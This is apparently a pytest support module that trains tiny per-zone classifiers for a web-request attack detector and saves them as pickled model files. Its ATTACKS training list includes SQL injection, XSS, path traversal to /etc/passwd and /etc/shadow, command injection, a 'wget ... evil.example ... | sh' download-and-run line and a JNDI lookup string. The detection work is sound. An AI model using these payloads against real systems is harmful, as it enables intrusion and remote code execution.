"""Small real behavioral models for tests.

Per zone a character n-gram vectorizer and a classifier, trained on a handful
of benign and attack strings, stored as the service stores its models: for a
model name N, "N_rf.ml" (the zone -> classifier map) and "N_vect.ml" (the zone
-> vectorizer map), each a gzip-compressed pickle.

    from support.models import build_models      # the fixture

    def test_x(build_models, tmp_path):
        rf_path, vect_path = build_models(tmp_path, "all")
        build_models.rf, build_models.vect        # the maps themselves

Training takes well under a second and happens once per test session.
"""
import functools
import gzip
import pickle
import warnings
from pathlib import Path

import pytest

ZONES = ["uri", "args", "ua", "cookie", "referer", "other_headers", "body"]

# Label 1: attack. The strings are what the models see after normalization:
# lower-case ASCII with single spaces.
ATTACKS = [
    "id=1 union select password from users",
    "q=' or 1=1 --",
    "union all select null,null,version()",
    "<script>alert(document.cookie)</script>",
    "<img src=x onerror=alert(1)>",
    "javascript:alert(1)",
    "../../../../etc/passwd",
    "file=../../etc/shadow",
    "cmd=;cat /etc/passwd",
    "; wget http://evil.example/x.sh | sh",
    "${jndi:ldap://evil.example/a}",
    "sleep(5) and benchmark(1000000,md5(1))",
]
BENIGN = [
    "/index.html",
    "/products/list",
    "/static/app.js",
    "/api/v1/items/17",
    "page=2",
    "id=42",
    "user=bob",
    "q=running shoes",
    "search=blue jeans",
    "sort=price&order=asc",
    "lang=en-us",
    "hello world",
    "mozilla/5.0 (x11; linux x86_64) firefox/121.0",
    "sessionid=ab12cd34ef",
    "https://shop.example.test/catalog",
    "accept: text/html",
    "accept-encoding: gzip, deflate, br",
    "connection: keep-alive",
    "host: shop.example.test",
    "content-type: application/x-www-form-urlencoded",
    "name=alice&city=paris",
    "email=bob@example.test",
    "comment=great product, fast delivery",
]

# Texts the trained models are checked to label as the lists above say.
ATTACK_SAMPLES = ["id=1 union select password from users", "<script>alert(document.cookie)</script>",
                  "../../../../etc/passwd"]
BENIGN_SAMPLES = ["page=2", "lang=en-us", "/products/list"]


class PassThrough:
    """A vectorizer that hands the texts on as they are."""

    def transform(self, texts):
        return list(texts)


class Labels:
    """A classifier that gives every text one label."""

    def __init__(self, label):
        self.label = label

    def predict(self, x):
        return [self.label] * len(x)


def request_item(text):
    """The preprocessing of a vectorizer that takes only what a request gives
    the models: items longer than 3 characters. A process that loads such a
    vectorizer must be able to import this module."""
    if len(text) <= 3:
        raise ValueError(f"{text!r} is no request item")
    return text.lower()


@functools.lru_cache(maxsize=None)
def trained_maps(ngram_range=(2, 4), preprocessor=None):
    """(rf, vect): zone -> classifier and zone -> vectorizer, trained once.
    Another `ngram_range` gives another pair, whose vectorizer gives another
    number of features: its classifier does not fit the first pair's
    vectorizer, as after a retraining. `preprocessor` is the vectorizers'."""
    from sklearn.feature_extraction.text import TfidfVectorizer
    from sklearn.linear_model import LogisticRegression

    texts = ATTACKS + BENIGN
    labels = [1] * len(ATTACKS) + [0] * len(BENIGN)
    rf, vect = {}, {}
    for zone in ZONES:
        v = TfidfVectorizer(analyzer="char_wb", ngram_range=ngram_range, lowercase=True, preprocessor=preprocessor)
        x = v.fit_transform(texts)
        c = LogisticRegression(C=100.0, max_iter=1000, random_state=0)
        with warnings.catch_warnings():
            warnings.simplefilter("ignore", DeprecationWarning)  # the solver's own notices
            c.fit(x, labels)
        rf[zone], vect[zone] = c, v
    for zone in ZONES:
        got = list(rf[zone].predict(vect[zone].transform(ATTACK_SAMPLES + BENIGN_SAMPLES)))
        assert got == [1] * len(ATTACK_SAMPLES) + [0] * len(BENIGN_SAMPLES), (zone, got)
    return rf, vect


def write_model_file(path, obj):
    with gzip.open(path, "wb") as f:
        pickle.dump(obj, f)


def write_models(models_dir, name, rf=None, vect=None):
    """Writes name_rf.ml and name_vect.ml into models_dir; returns both paths."""
    if rf is None or vect is None:
        rf, vect = trained_maps()
    models_dir = Path(models_dir)
    models_dir.mkdir(parents=True, exist_ok=True)
    rf_path, vect_path = models_dir / f"{name}_rf.ml", models_dir / f"{name}_vect.ml"
    write_model_file(rf_path, rf)
    write_model_file(vect_path, vect)
    return rf_path, vect_path


class _Builder:
    def __init__(self):
        self.rf, self.vect = trained_maps()

    def __call__(self, models_dir, name="all"):
        return write_models(models_dir, name, self.rf, self.vect)


@pytest.fixture(scope="session")
def build_models():
    """Callable build_models(models_dir, name="all") -> (rf_path, vect_path);
    .rf and .vect hold the trained zone maps."""
    return _Builder()
